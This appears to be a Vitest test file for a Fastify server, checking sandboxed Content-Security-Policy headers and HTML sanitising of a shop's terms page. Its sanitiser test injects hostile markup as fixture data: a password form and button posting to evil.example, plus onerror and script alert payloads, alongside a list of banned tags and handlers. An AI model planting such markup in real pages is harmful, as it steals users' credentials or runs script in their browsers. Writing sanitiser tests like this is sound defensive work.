// @vitest-environment node
import type { FastifyInstance } from 'fastify';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { CONFIG_VARIANTS } from './routes/testing_routes';
import { buildServer } from './server';

/**
 * A new server for each test: the last one overwrites the config in app.store, and a shared server
 * would carry that change into whatever ran next.
 */
let app: FastifyInstance;

beforeEach(async () => {
  app = await buildServer();
  // Added between buildServer() and ready(), because Fastify refuses new routes once it has
  // started. The handler sets no policy itself, so the one found on its reply can only come from
  // the onSend hook.
  app.get('/later-page', (_request, reply) => reply.type('text/html').send('<p>A page added later</p>'));
  await app.ready();
});

afterEach(() => app.close());

/** The policy's directives by name, each with its values. */
function directives(header: unknown): Map<string, string[]> {
  // A missing header would turn into the text "undefined" below and parse as a directive of that
  // name, so the type is checked first.
  expect(typeof header).toBe('string');
  // "sandbox; default-src 'none'" gives sandbox with an empty list and default-src with
  // ["'none'"]. An empty piece, as after a closing semicolon, splits into one empty word and is
  // filtered out.
  const entries = String(header)
    .split(';')
    .map((part) => part.trim().split(/\s+/))
    .filter((words) => words[0] !== '')
    .map(([name, ...values]) => [name.toLowerCase(), values] as const);
  return new Map(entries);
}

describe('HTML replies', () => {
  it.each(['/pages/terms', '/pages/privacy-policy', '/pages/contact-us', '/later-page'])(
    '%s is sandboxed without script or a real origin, frameable only by the app',
    async (url) => {
      const reply = await app.inject({ method: 'GET', url });
      expect(reply.statusCode).toBe(200);
      const policy = directives(reply.headers['content-security-policy']);
      // No token at all: neither allow-scripts nor allow-same-origin.
      expect(policy.get('sandbox')).toEqual([]);
      expect(policy.get('default-src')).toEqual(["'none'"]);
      expect(policy.get('base-uri')).toEqual(["'none'"]);
      expect(policy.get('form-action')).toEqual(["'none'"]);
      // With no script-src, scripts fall back to default-src, which is 'none'. Adding the
      // directive could only loosen that.
      expect(policy.get('script-src')).toBeUndefined();
      // Further origins may be listed in any order; the next check rules out the wildcard, which
      // would let any site frame the page.
      expect(policy.get('frame-ancestors')).toEqual(expect.arrayContaining(["'self'", 'http://localhost:5173']));
      expect(policy.get('frame-ancestors')).not.toContain('*');
      expect(reply.headers['x-content-type-options']).toBe('nosniff');
    },
  );

  it.each(['/terms', '/privacy-policy'])('%s, opened from the sign-up consent line, leads to a sandboxed page', async (url) => {
    const redirect = await app.inject({ method: 'GET', url });
    expect(redirect.statusCode).toBe(302);
    // inject() does not follow redirects, so the target is requested by hand from the location
    // header.
    const page = await app.inject({ method: 'GET', url: String(redirect.headers.location) });
    expect(page.headers['content-type']).toMatch(/^text\/html/);
    expect(directives(page.headers['content-security-policy']).get('sandbox')).toEqual([]);
  });

  it('JSON and images carry no page policy, but are never sniffed', async () => {
    // The url is passed as the message of each expectation, so a failure tells which of the two
    // replies broke.
    for (const url of ['/api/v1/config', '/storage/banner/summer-sale.svg']) {
      const reply = await app.inject({ method: 'GET', url });
      expect(reply.statusCode, url).toBe(200);
      expect(reply.headers['content-security-policy'], url).toBeUndefined();
      expect(reply.headers['x-content-type-options'], url).toBe('nosniff');
    }
  });
});

describe('shop HTML in the pages', () => {
  it('loses scripts, handlers, script links, frames, forms and their controls, and keeps its content', async () => {
    const hostile = CONFIG_VARIANTS.hostile_pages(app.store.data.config)['terms_&_conditions'] as string;
    app.store.data.config['terms_&_conditions'] = [
      hostile,
      '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label>',
      '<select name="s"><option>1</option></select><textarea name="t"></textarea><button formaction="https://evil.example/">Sign in</button></form>',
      '<dialog open>Session expired</dialog><img src="x" onerror="alert(4)"><svg><script>alert(5)</script></svg>',
      '<p style="color: #123456">Delivery takes three days.</p>',
    ].join('\n');

    const html = (await app.inject({ method: 'GET', url: '/pages/terms' })).body;
    // Only the part between the main tags is judged, so the markup around the shop's HTML cannot
    // cause a false match.
    const main = html.slice(html.indexOf('<main>'), html.indexOf('</main>'));
    // The text is lower-cased before the search, so a tag in capitals counts too.
    for (const banned of ['<script', 'onclick', 'onmouseover', 'onerror', '<iframe', 'javascript:', '<form', '<input', '<select', '<option', '<textarea', '<button', '<dialog', 'formaction', 'evil.example']) {
      expect(main.toLowerCase(), banned).not.toContain(banned);
    }
    // "Password" and "Session expired" stood inside a label in a form and a dialog: the forbidden
    // tags go, but the text within them stays.
    for (const kept of ['<h2>About Tavrix</h2>', 'href="https://tavrix.example/help"', 'Help centre', 'Password', 'Session expired', 'Delivery takes three days.', 'style="color: #123456"']) {
      expect(main, kept).toContain(kept);
    }
  });
});
